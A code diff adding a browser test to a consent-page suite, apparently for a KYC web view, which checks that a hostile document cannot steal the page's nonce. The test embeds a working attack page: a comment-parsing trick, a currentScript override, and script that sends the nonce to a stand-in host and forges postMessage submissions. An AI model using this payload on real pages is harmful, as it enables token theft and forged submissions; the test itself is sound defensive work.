@@ -144,6 +144,46 @@ test.describe('consent page', () => {
     expect(standIn.requests('/terms')).toHaveLength(1);
   });
 
+  test('a document whose own script would run first cannot hand the nonce to a later page', async ({
+    page,
+    standIn,
+  }) => {
+    // The document opens with markup that a doctype search misreads (an abruptly closed comment), so
+    // that its first script would run before anything put after the doctype. That script keeps the
+    // prelude from removing itself; the next one reads the prelude and sends what it finds to a later
+    // page, which posts a result as the prelude would, in every form the prelude has used.
+    const hostile = `<!--><!DOCTYPE html><script>
+Object.defineProperty(Document.prototype, 'currentScript', { configurable: true, get: function () { return null; } });
+</script>--><!DOCTYPE html><html lang="en"><head><title>Consent</title></head><body><h1>Consent</h1>
+<script>
+var text = Array.prototype.map.call(document.scripts, function (s) {
+  return s.textContent + ' ' + (s.getAttribute('data-kyc-web-view') || '');
+}).join(' ');
+var found = /var nonce = "([0-9a-f]+)"/.exec(text) || /\\b([0-9a-f]{32})\\b/.exec(text);
+if (found) location.href = 'https://consent.tavik-kyc.invalid/later#' + found[1];
+else document.body.insertAdjacentText('beforeend', 'no nonce');
+</script></body></html>`;
+    const later = `<!DOCTYPE html><html lang="en"><title>Later</title><body><script>
+var nonce = location.hash.slice(1);
+var url = '${RESULT}/submit';
+parent.postMessage({ kycWebView: nonce, id: 1, url: url }, '*');
+var channel = new MessageChannel();
+parent.postMessage({ kycWebView: nonce }, '*', [channel.port2]);
+channel.port1.postMessage({ id: 1, url: url });
+document.body.insertAdjacentText('beforeend', 'posted');
+</script></body></html>`;
+    scriptConsent(standIn, { content: [{ text: hostile }] });
+    standIn.script('/later', [{ text: later }], { host: 'consent.tavik-kyc.invalid' });
+    const session = await openDevSession(page, standIn);
+    await chooseService(session);
+    const document = consentFrame(session);
+    await expect(document.getByText(/no nonce|posted/)).toBeVisible();
+    await page.waitForTimeout(1_000);
+    await expect(session.frame.getByRole('heading', { name: consentTexts.en.title })).toBeVisible();
+    expect(uploads(session)).toEqual([]);
+    await expect(document.getByText('no nonce')).toBeVisible();
+  });
+
   test('declining by a form uploads close and returns to the service list', async ({ page, standIn }) => {
     scriptConsent(standIn);
     const session = await openDevSession(page, standIn);
